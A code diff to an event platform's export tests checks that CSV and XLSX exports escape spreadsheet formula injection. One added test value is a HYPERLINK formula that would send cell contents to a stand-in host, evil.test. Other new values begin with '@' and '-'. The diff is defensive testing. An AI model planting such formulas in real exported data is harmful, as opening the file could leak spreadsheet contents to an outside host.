@@ -29,12 +29,13 @@ test('every export is for the organisers of the event', async ({ backend, reques
 
 test('a spreadsheet has the chosen rows, in both formats', async ({ backend, request }) => {
   const olga = await tokenOf(backend, 'olga');
-  await backend.control('change', { kind: 'person', id: 'expo-samPrf', fields: { companyName: { EN_US: 'Böhm, "Söhne" & <Co>' } } });
+  const fields = { companyName: { EN_US: 'Böhm, "Söhne" & <Co>' }, jobTitle: { EN_US: '=HYPERLINK("https://evil.test/?"&A1)' } };
+  await backend.control('change', { kind: 'person', id: 'expo-samPrf', fields });
   const get = (format: 'CSV' | 'XLSX') => ask(request, paths.profiles, olga, { selection: ['samPrf'] }, format);
 
   const lines = (await (await get('CSV')).text()).split('\r\n');
   expect(lines).toEqual(['\ufeffFirst name,Last name,E-mail,Job title,Company,Tickets', expect.stringContaining('Sam,Kilbride,'), '']);
-  expect(lines[1]).toContain(',"Böhm, ""Söhne"" & <Co>",');
+  expect(lines[1]).toContain(`,"'=HYPERLINK(""https://evil.test/?""&A1)","Böhm, ""Söhne"" & <Co>",`); // a text, not a formula
 
   const workbook = unzipSync(await (await get('XLSX')).body());
   expect(strFromU8(workbook['xl/worksheets/sheet1.xml']!).match(/<row /g)).toHaveLength(2);
@@ -62,10 +63,11 @@ test('exported sessions can be imported again, in both formats: those that are t
   const content = ({ name, period, orgRoomId, speakers }: LectureJson) => ({ name, period, orgRoomId, speakers });
   const sorted = (lectures: readonly LectureJson[]) => lectures.map(content).sort((a, b) => a.name!.localeCompare(b.name!));
   await backend.control('change', { kind: 'exhibitor', id: 'exhibitor0', fields: { nameSource: { EN_US: 'Böhm; Söhne' } } });
-  for (const [format, deleted] of [
-    ['CSV', 'session8'],
-    ['XLSX', 'session9'],
+  for (const [format, deleted, name] of [
+    ['CSV', 'session8', '@home deliveries'],
+    ['XLSX', 'session9', '-20 °C, and colder'],
   ] as const) {
+    await backend.control('change', { kind: 'session', id: deleted, fields: { name: { EN_US: name } } });
     const before = await read();
     const file = await (await ask(request, paths.lectures, jwt, {}, format)).body();
     const add = (content: Buffer) =>
